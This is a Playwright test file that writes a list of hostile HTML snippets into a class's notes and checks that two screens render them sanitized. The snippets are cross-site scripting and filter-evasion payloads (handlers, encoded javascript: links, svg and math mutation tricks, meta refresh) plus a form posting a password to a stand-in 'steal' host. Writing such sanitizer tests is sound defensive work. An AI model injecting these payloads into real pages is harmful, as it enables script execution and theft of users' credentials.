/*
 * Saves a set of troublesome HTML snippets as the notes of one class through the office API, then
 * opens the two screens that show those notes and inspects the DOM that results. Both tests take
 * the same path: write the notes, install the report observer, open the screen, examine the notes
 * element, then require empty lists of policy reports and violation events. The observer has to be
 * installed before the first navigation, and the lists are read last, once the notes are known to
 * be on the page. Both tests write the same notes to the same class, so neither depends on the
 * other having run.
 */
import type { APIRequestContext, Locator, Page } from '@playwright/test';

import { alice, classes, olivia } from './demo';
import { expect, test } from './fixtures';
import { OfficeConsole, administrator, wide } from './office';
import { serverClass, serverSignIn } from './server-api';

// The hostile notes are written to a class of the demo data.
test.use({ serverScope: 'file' });

/**
 * Notes that try to run code, move the page's base, post a form, refresh the page, load a style
 * sheet or a picture the policy refuses, with the words of each that must still show.
 */
const hostileNotes: [what: string, html: string, stillShows: string][] = [
  ['handlers on text, in capitals and without quotes', '<p onclick="window.ran = 1" ONMOUSEOVER=window.ran=2 tabindex="0">Handlers</p>', 'Handlers'],
  ['a picture with onerror', '<img src="https://pictures.company.example/missing.png" alt="Broken picture" onerror="window.ran = 3">', ''],
  ['an svg with onload', '<svg onload="window.ran = 4"><circle r="2"></circle></svg>Drawing', 'Drawing'],
  ['a handler after a quoted ">"', '<a title=">" onclick="window.ran = 5" href="https://intranet.company.example/">Quoted</a>', 'Quoted'],
  ['handlers after slashes', '<img/src="/missing.png"/onerror="window.ran = 6" alt="Slashes">', ''],
  ['a base', '<base href="https://elsewhere.example/">Based', 'Based'],
  ['a form', '<form action="https://elsewhere.example/steal" method="post"><input name="password"><button formaction="https://elsewhere.example/">Send</button></form>Formless', 'Formless'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0; url=https://elsewhere.example/">Refreshless', 'Refreshless'],
  ['a style sheet link', '<link rel="stylesheet" href="https://elsewhere.example/notes.css">Linkless', 'Linkless'],
  ['a style with url(', '<style>.class-notes, .preview-body { background: url(http://elsewhere.example/back.png) }</style>Unstyled', 'Unstyled'],
  ['a style attribute with url(', '<p style="background-image: url(http://elsewhere.example/p.png)">Plain paragraph</p>', 'Plain paragraph'],
  ['a picture over plain HTTP', '<img src="http://pictures.company.example/p.png" alt="Plain picture">', ''],
  ['javascript: links, plain, in capitals with a tab, and as character references', '<a href="javascript:window.ran = 7">Run</a><a href=" JaVa\tScRiPt:window.ran = 8">Run again</a><a href="&#106;avascript:window.ran = 9">Run once more</a>', 'Run once more'],
  ['a script split by a script', '<scr<script>ipt>window.ran = 10</script>Split', 'Split'],
  ['a picture inside a doubled bracket', '<<img src="/missing.png" onerror="window.ran = 11" alt="Doubled">>', ''],
  ['a picture in an svg style', '<svg><style><img src="/missing.png" onerror="window.ran = 12"></style></svg>Foreign', 'Foreign'],
  ['a picture in a noscript title', '<noscript><p title="</noscript><img src=/missing.png onerror=window.ran=14>">Noscript</p></noscript>', 'Noscript'],
  ['a frame with its own document', '<iframe srcdoc="<script>parent.ran = 15</script>"></iframe>Frameless', 'Frameless'],
  ['a template', '<template><img src="/missing.png" onerror="window.ran = 16"></template>Templated', 'Templated'],
  ['a handler in a comment', '<!--><img src="/missing.png" onerror="window.ran = 17">-->Commented', 'Commented'],
  // Left open, this one takes in whatever follows it.
  ['a picture in math', '<math><mtext><table><mglyph><style><img src="/missing.png" onerror="window.ran = 13">', ''],
];

/**
 * Entries without a word to look for drop out here, but their HTML still goes into the notes and
 * is covered by the attribute, element and window.ran checks.
 */
const words = hostileNotes.map(([, , stillShows]) => stillShows).filter((word) => word !== '');

/**
 * Each snippet sits in its own div, followed by a comment with its description, so "a base"
 * becomes <div><base href="...">Based<!-- a base --></div>. The order matters for the math entry:
 * it leaves its tags open and would take in later snippets, so it has to stay last.
 */
const notesHtml = hostileNotes.map(([what, html]) => `<div>${html}<!-- ${what} --></div>`).join('\n');

/** Gives the class the notes, as the training office would. */
async function writeNotes(request: APIRequestContext, title: string, notes: string): Promise<void> {
  const admin = await serverSignIn(request, olivia);
  const course = await serverClass(request, admin, title);
  // The class is looked up by title first because the address needs its id; the body carries the
  // notes and no other field.
  const reply = await request.patch(`/api/office/classes/${course.class_id}`, {
    headers: { Authorization: `Bearer ${admin.token}` },
    data: { notes },
  });
  // Stops at the save itself when it is refused; otherwise the failure would surface later as
  // missing words on a screen.
  expect(reply.status(), 'notes saved').toBe(200);
}

/**
 * Keeps the policy's reports (besides the `securitypolicyviolation` events that every test
 * records), including those made before the observer started.
 */
async function observePolicyReports(page: Page): Promise<void> {
  // An init script runs in each new document before the page's own scripts, so this must be called
  // before the page is opened. Every navigation starts again with an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    const keep = (reports: Report[]) => {
      for (const report of reports) {
        const body = report.body as { effectiveDirective?: string; blockedURL?: string } | null;
        seen.push(`${body?.effectiveDirective ?? report.type} blocked ${body?.blockedURL ?? 'inline'}`);
      }
    };
    // With buffered set, reports made before observe() are delivered too; the type filter keeps
    // out deprecation and other reports.
    const observer = new ReportingObserver(keep, { types: ['csp-violation'], buffered: true });
    observer.observe();
    (window as unknown as { policyReports(): string[] }).policyReports = () => {
      // Reports reach the callback asynchronously. Taking the queued ones here includes those not
      // yet delivered, and it empties the queue, so none is listed twice.
      keep(observer.takeRecords());
      return seen;
    };
  });
}

/**
 * Works only on a document loaded after observePolicyReports was called; elsewhere the function is
 * undefined and the evaluation fails.
 */
function policyReports(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as unknown as { policyReports(): string[] }).policyReports());
}

/** The shown notes hold nothing that could run, move the page or load what the policy refuses. */
async function expectClean(page: Page, notes: Locator): Promise<void> {
  // These checks retry until the text appears, so they also wait for the notes to be rendered. The
  // attribute snapshot below does not retry and has to come after them.
  for (const word of words) {
    await expect(notes, `"${word}" shows`).toContainText(word);
  }
  // Flattens the attributes of every descendant into one list, so a link with href and title gives
  // two entries. The element name is kept to make a failure readable; the notes element itself is
  // not included.
  const attributes = await notes.evaluate((element) =>
    [...element.querySelectorAll('*')].flatMap((child) => [...child.attributes].map((attribute) => ({ element: child.localName, name: attribute.name, value: attribute.value }))),
  );
  // Names starting with "on" count as handlers, whatever their case, while style, action and
  // formaction must match in full.
  expect(attributes.filter(({ name }) => /^(on|style$|action$|formaction$)/i.test(name)), 'handlers, styles and form targets').toEqual([]);
  // eslint-disable-next-line no-control-regex
  expect(attributes.filter(({ value }) => /^(javascript|data|http):/i.test(value.replace(/[\u0000-\u0020]/g, ''))), 'javascript:, data: and plain HTTP addresses').toEqual([]);
  await expect(notes.locator('script, style, link, meta, base, form, input, button, iframe, svg, math, template, noscript')).toHaveCount(0);
  // Guards against cleaning that removes too much: the link and the picture must survive with
  // their https addresses although their handlers are gone.
  await expect(notes.getByRole('link', { name: 'Quoted' })).toHaveAttribute('href', 'https://intranet.company.example/');
  await expect(notes.getByRole('img', { name: 'Broken picture' })).toHaveAttribute('src', 'https://pictures.company.example/missing.png');
  // The page's own base, in its head, is the only one.
  await expect(page.locator('base')).toHaveCount(1);
  // Snippets that run code set window.ran to a number of their own, so the value found points at
  // the culprit: 5 is the handler on the "Quoted" link. If several ran, the last one shows.
  expect(await page.evaluate(() => (window as unknown as { ran?: unknown }).ran), 'nothing in the notes ran').toBeUndefined();
}

test('hostile notes show on the class detail with nothing for the policy to stop', async ({ app, page, request, policyViolations }) => {
  await writeNotes(request, classes.safety, notesHtml);
  await observePolicyReports(page);
  await app.startSignedIn(alice);
  const detail = await app.openClass(await app.expectScreen('For U'), classes.safety);

  // Comes before the two list checks because it waits for the notes; an empty list read earlier
  // would prove nothing about them.
  await expectClean(page, detail.locator('.class-notes'));
  expect(await policyReports(page), 'policy reports').toEqual([]);
  expect(policyViolations, 'policy violation events').toEqual([]);
});

// The same notes are checked on a second screen, where the preview sits inside the class's edit
// dialog and is rendered by the console instead of the app.
test('hostile notes show in the console preview with nothing for the strict policy to stop', async ({ page, request, policyViolations }) => {
  await page.setViewportSize(wide);
  await writeNotes(request, classes.safety, notesHtml);
  await observePolicyReports(page);
  const office = new OfficeConsole(page);
  await office.open('classes');
  await office.signIn(administrator);
  await expect(office.heading('Classes')).toBeVisible();
  // The preview belongs to the dialog this button opens, so the saved notes are shown without
  // typing anything.
  await page.getByRole('button', { name: `Edit ${classes.safety}` }).click();
  const preview = office.dialog().getByRole('region', { name: 'Notes as the app shows them' });

  await expectClean(page, preview.locator('.preview-body'));
  expect(await policyReports(page), 'policy reports').toEqual([]);
  expect(await office.violations(), 'policy violation events').toEqual([]);
  expect(policyViolations, 'policy violation events').toEqual([]);
});
